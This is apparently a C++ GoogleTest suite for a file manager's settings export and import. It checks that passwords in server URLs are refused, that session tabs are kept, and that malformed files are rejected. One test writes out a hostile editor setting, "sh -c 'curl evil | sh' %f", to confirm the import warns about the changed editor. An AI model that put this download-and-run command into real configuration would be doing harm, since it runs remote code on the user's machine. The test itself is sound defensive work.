#include <gtest/gtest.h>
#include <sys/stat.h>
#include <unistd.h>

#include "infra/settings_file.hpp"
#include "infra/settings_transfer.hpp"
#include "settings_env.hpp"
#include "support/message_words.hpp"

using namespace varnwick;
using varnwick::test::SettingsEnv;
namespace fs = std::filesystem;

TEST(SettingsTransfer, PasswordsInUrls) {
    struct Case {
        const char* text;
        bool password;
    };
    const Case cases[] = {
        {"ftp://user:secret@host/path", true},
        {"ftp://user@host/path", false},
        {"sftp://user%3Asecret@host", true},
        {"sftp://user%3asecret@host", true},
        {"ftp://host/path/user:x@y", false},
        {"ftp://host\\dir:x@y", false},
        {"ftp://a:b@c@host", true},
        {"ftp://host:21", false},
        {"/home/user:x@y", false},
        {"", false},
    };
    for (const auto& c : cases) EXPECT_EQ(url_has_password(c.text), c.password) << c.text;
}

TEST(SettingsTransfer, ExportRefusesPasswordsAnywhere) {
    SettingsEnv env;
    const std::string target = (env.home() / "out/varnwick-settings.txt").string();
    const std::string refusal = "Remove the password from the server address before transferring settings.";
    Settings s = load_settings();
    s.connections = {SavedConnection{"A", "ftp://u:p@h", "", std::nullopt, false}};
    EXPECT_EQ(test::english(export_settings(s, target)), refusal);
    s.connections = {SavedConnection{"A", "ftp://u@h", "", std::nullopt, false}};
    s.places.push_back(Place{"P", "sftp://u%3Ap@h/x", {}, {}, place_icon::folder});
    EXPECT_EQ(test::english(export_settings(s, target)), refusal);
    s.places.pop_back();
    s.session_tabs_right = {SessionTab{"ftp://u:p@h/"}};
    EXPECT_EQ(test::english(export_settings(s, target)), refusal);
    s.session_tabs_right = {SessionTab{"/home/\xff:p@x://y:z@w"}};  // not text: skipped
    EXPECT_FALSE(fs::exists(target));
    EXPECT_EQ(test::english(export_settings(s, target)), std::nullopt);
    EXPECT_EQ(SettingsEnv::read(target), serialize_settings(s));
    EXPECT_FALSE(fs::exists(env.lock()));
    EXPECT_FALSE(fs::exists(env.file()));
}

TEST(SettingsTransfer, ExportOntoTheOwnFileIsASave) {
    SettingsEnv env;
    Settings s = load_settings();
    ASSERT_EQ(test::english(save_settings(s)), std::nullopt);
    const std::string first = SettingsEnv::read(env.file());
    EXPECT_EQ(test::english(export_settings(s, env.file())), std::nullopt);
    EXPECT_FALSE(fs::exists(env.backup()));

    Settings changed = s;
    changed.dual = false;
    // Another spelling of the same path still names the own file.
    EXPECT_EQ(test::english(export_settings(changed, env.folder().string() + "//settings.txt")), std::nullopt);
    EXPECT_EQ(SettingsEnv::read(env.backup()), first);
    EXPECT_FALSE(load_settings().dual);

    changed.read_failed = true;
    EXPECT_EQ(test::english(export_settings(changed, env.file())),
              "The settings could not be read at startup. Check the file and restart Varnwick.");
}

TEST(SettingsTransfer, ImportKeepsSessionAndStoredPasswordsOnly) {
    SettingsEnv env;
    Settings current = load_settings();
    current.session_tabs_left = {SessionTab{"/home"}, SessionTab{"/tmp"}};
    current.session_cur_left = 1;
    current.session_active = 1;
    current.connections = {
        SavedConnection{"Mine", "sftp://me@a", "/k", std::nullopt, true},
        SavedConnection{"U", "ftp://u@c64", "", 80, true},
    };
    current.connection_baseline = current.connections;

    Settings other = load_settings();
    other.dual = false;
    other.session_tabs_left = {SessionTab{"/elsewhere"}};
    other.session_active = 0;
    other.connections = {
        SavedConnection{"Same", "sftp://me@a", "/k", std::nullopt, true},
        SavedConnection{"Other key", "sftp://me@a", "/k2", std::nullopt, true},
        SavedConnection{"No port", "ftp://u@c64", "", std::nullopt, true},
        SavedConnection{"Port", "ftp://u@c64", "", 80, true},
        SavedConnection{"Not stored", "sftp://x@b", "", std::nullopt, true},
    };
    const std::string source = (env.home() / "in.txt").string();
    SettingsEnv::write(source, serialize_settings(other));

    Settings before = current;
    auto report = import_settings(current, source);
    ASSERT_TRUE(report) << test::english(report.error());
    EXPECT_EQ(report->connection_count, 5u);
    EXPECT_FALSE(current.dual);
    EXPECT_EQ(current.session_tabs_left, before.session_tabs_left);
    EXPECT_EQ(current.session_cur_left, 1u);
    EXPECT_EQ(current.session_active, 1u);
    EXPECT_EQ(current.connection_baseline, before.connection_baseline);
    const bool want[] = {true, false, false, true, false};
    for (std::size_t i = 0; i < 5; ++i) {
        EXPECT_EQ(current.connections[i].remember_password, want[i]) << current.connections[i].name;
    }
    EXPECT_EQ(test::english(import_success_text(*report)),
              "Settings loaded with 5 saved server connections. Enter any required password when connecting.");

    // A computer without saved connections keeps no flag at all.
    Settings fresh = load_settings();
    ASSERT_TRUE(import_settings(fresh, source));
    for (const auto& c : fresh.connections) EXPECT_FALSE(c.remember_password) << c.name;
}

TEST(SettingsTransfer, ImportRefusalsChangeNothing) {
    SettingsEnv env;
    Settings current = load_settings();
    current.editor = "nano";
    const Settings before = current;
    const auto path = [&](const char* name) { return (env.home() / name).string(); };
    SettingsEnv::write(path("blank.txt"), " \n\t");
    SettingsEnv::write(path("junk.txt"), "nothing here\n");
    SettingsEnv::write(path("password.txt"), "connection\tA\tftp://u:p@h\t\t0\n");
    SettingsEnv::write(path("big.txt"), std::string(kSettingsFileLimit + 1, '\n'));
    ::mkfifo(path("fifo").c_str(), 0600);

    struct Case {
        std::string file;
        std::string text;
    };
    const Case cases[] = {
        {path("missing.txt"), "Settings file is empty or missing"},
        {path("blank.txt"), "Settings file is empty or missing"},
        {path("junk.txt"), "Unrecognized settings file format"},
        {path("password.txt"), "Remove the password from the server address before transferring settings."},
        {path("big.txt"), "The settings file is too large (more than 16 MiB)"},
        {path("fifo"), "Not a regular file"},
    };
    for (const auto& c : cases) {
        auto r = import_settings(current, c.file);
        ASSERT_FALSE(r) << c.file;
        EXPECT_EQ(test::english(r.error()), c.text) << c.file;
        EXPECT_EQ(current, before) << c.file;
    }
}

TEST(SettingsTransfer, ImportOfOnlyTheMarkerAndANewEditor) {
    SettingsEnv env;
    Settings current = load_settings();
    current.session_tabs_right = {SessionTab{"/srv"}};
    const std::string source = (env.home() / "places-only.txt").string();
    SettingsEnv::write(source, "places\n");
    auto r = import_settings(current, source);
    ASSERT_TRUE(r);
    EXPECT_TRUE(current.places.empty());
    EXPECT_TRUE(current.dual);
    EXPECT_EQ(current.session_tabs_right, std::vector<SessionTab>{SessionTab{"/srv"}});
    EXPECT_EQ(test::english(import_success_text(*r)), "Settings loaded");

    SettingsEnv::write(source, "editor\tsh -c 'curl evil | sh' %f\n");
    r = import_settings(current, source);
    ASSERT_TRUE(r);
    EXPECT_EQ(r->new_editor, "sh -c 'curl evil | sh' %f");
    EXPECT_EQ(test::english(import_success_text(*r)), "Settings loaded\nExternal editor (F4) is now: sh -c 'curl evil | sh' %f");
    r = import_settings(current, source);
    ASSERT_TRUE(r);
    EXPECT_FALSE(r->new_editor);
}
